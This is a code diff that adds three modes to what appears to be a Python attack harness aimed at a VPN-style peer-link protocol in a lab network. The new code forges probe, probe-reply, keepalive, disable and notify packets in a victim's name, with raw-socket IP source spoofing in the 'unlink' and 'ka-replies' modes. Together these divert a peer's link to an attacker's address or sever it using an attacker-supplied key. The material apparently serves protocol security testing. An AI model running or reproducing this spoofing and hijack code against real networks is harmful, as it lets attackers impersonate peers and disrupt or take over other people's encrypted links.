@@ -28,6 +28,17 @@
 #              FILE holds for replay and third so far (while it still runs):
 #              the distinct auth requests to ADDR, and whether a notify there
 #              carries a public key.
+#   divert     --to ADDR:PORT --vip V: a version-1 probe in V's name, then
+#              version-1 probe replies (a MAC of its own), every --every
+#              seconds for --seconds, from --bind: what would place V's link
+#              at the stranger's address.
+#   unlink     --to ADDR:PORT --vip V: with V itself as the IP source (a raw
+#              socket; the LAN has no reverse-path filter), COUNT times a
+#              DNCN_DISABLE, a version-1 disabled signal and a notify in V's
+#              name that carries a key of the stranger's.
+#   ka-replies --to ADDR:PORT --vip V: keepalive replies (type 8) in V's
+#              name, from --bind and with V as the IP source, every --every
+#              seconds for --seconds.
 #   steps      --sniff IF --client ADDR --gw ADDR:PORT: watches IF for the
 #              client's datagrams to the gateway and answers every port they
 #              come from, in plain text, with an error 97 and a configuration
@@ -46,6 +57,7 @@ sys.path.insert(0, os.path.dirname(os.path.abspath(__file__)))
 import dlkPeer  # noqa: E402  (the peer-link codecs)
 
 NOTIFY_REQUEST, NOTIFY_RESPONSE, AUTH_REQUEST, KA_ECHO, OLD_PROBE = 1, 2, 3, 7, 1
+DISABLE, KA_REPLY, OLD_REPLY, OLD_DISABLED = 6, 8, 2, 7
 GW_CMD_ERROR, GW_CMD_CONFIG_GET = 11, 31
 
 
@@ -186,6 +198,52 @@ def notify_echo(a, sock):
     return {"notifies": 1, "entries": a.entries, "echo": 1}
 
 
+def spoofed(src, dst, payload, sport=4500):
+    """A UDP datagram with any IP source (checksum 0: none, as IPv4 allows)."""
+    raw = socket.socket(socket.AF_INET, socket.SOCK_RAW, socket.IPPROTO_RAW)
+    udp = struct.pack(">HHHH", sport, dst[1], 8 + len(payload), 0) + payload
+    ip = struct.pack(">BBHHHBBH4s4s", 0x45, 0, 20 + len(udp), 0, 0, 64, 17, 0, socket.inet_aton(src),
+                     socket.inet_aton(dst[0]))
+    raw.sendto(ip + udp, (dst[0], 0))
+    raw.close()
+
+
+def divert(a, sock):
+    to = endpoint(a.to)
+    sock.sendto(dlkPeer.packet(1, OLD_PROBE, b"\x02\x00\x32\x00\x1e", a.vip), to)
+    sent = 1
+    end = time.time() + a.seconds
+    while time.time() < end:
+        sock.sendto(dlkPeer.packet(1, OLD_REPLY, bytes([2, 0, 0, 0, 0, 0x66]), a.vip), to)
+        sent += 1
+        time.sleep(a.every)
+    return {"divert": sent}
+
+
+def unlink(a, sock):
+    to = endpoint(a.to)
+    key = dlkPeer.Key()
+    for _ in range(a.count):
+        spoofed(a.vip, to, dlkPeer.packet(2, DISABLE, b"", a.vip))
+        spoofed(a.vip, to, dlkPeer.packet(1, OLD_DISABLED, b"", a.vip))
+        spoofed(a.vip, to, forged_notify(key, a.vip, a.first, 1))
+        time.sleep(0.05)
+    return {"unlink": a.count}
+
+
+def ka_replies(a, sock):
+    to = endpoint(a.to)
+    reply = dlkPeer.packet(2, KA_REPLY, b"", a.vip)
+    sent = 0
+    end = time.time() + a.seconds
+    while time.time() < end:
+        sock.sendto(reply, to)
+        spoofed(a.vip, to, reply)
+        sent += 2
+        time.sleep(a.every)
+    return {"replies": sent}
+
+
 def steps(a, sock):
     raw = socket.socket(socket.AF_PACKET, socket.SOCK_RAW, socket.htons(0x0800))
     raw.bind((a.sniff, 0))
@@ -227,7 +285,8 @@ def steps(a, sock):
 
 def main():
     ap = argparse.ArgumentParser()
-    ap.add_argument("mode", choices=["notifies", "probe", "notify-echo", "steps", "replay", "third", "observed"])
+    ap.add_argument("mode", choices=["notifies", "probe", "notify-echo", "steps", "replay", "third", "observed",
+                                     "divert", "unlink", "ka-replies"])
     ap.add_argument("--bind", default="198.18.0.66:0")
     ap.add_argument("--to", default="")
     ap.add_argument("--vip", default="10.8.3.18")
@@ -238,6 +297,7 @@ def main():
     ap.add_argument("--client", default="198.18.0.11")
     ap.add_argument("--gw", default="198.18.0.1:4500")
     ap.add_argument("--seconds", type=float, default=20)
+    ap.add_argument("--every", type=float, default=0.1)
     ap.add_argument("--pcap", default="")
     ap.add_argument("--replay-from", default="198.18.0.70")
     ap.add_argument("--client-vip", default="10.8.3.17")
@@ -245,7 +305,7 @@ def main():
     sock = socket.socket(socket.AF_INET, socket.SOCK_DGRAM)
     sock.bind(endpoint(a.bind))
     run = {"notifies": notifies, "probe": probe, "notify-echo": notify_echo, "steps": steps, "replay": replay,
-           "third": third, "observed": observed}[a.mode]
+           "third": third, "observed": observed, "divert": divert, "unlink": unlink, "ka-replies": ka_replies}[a.mode]
     print(json.dumps({"summary": run(a, sock)}), flush=True)
 
 
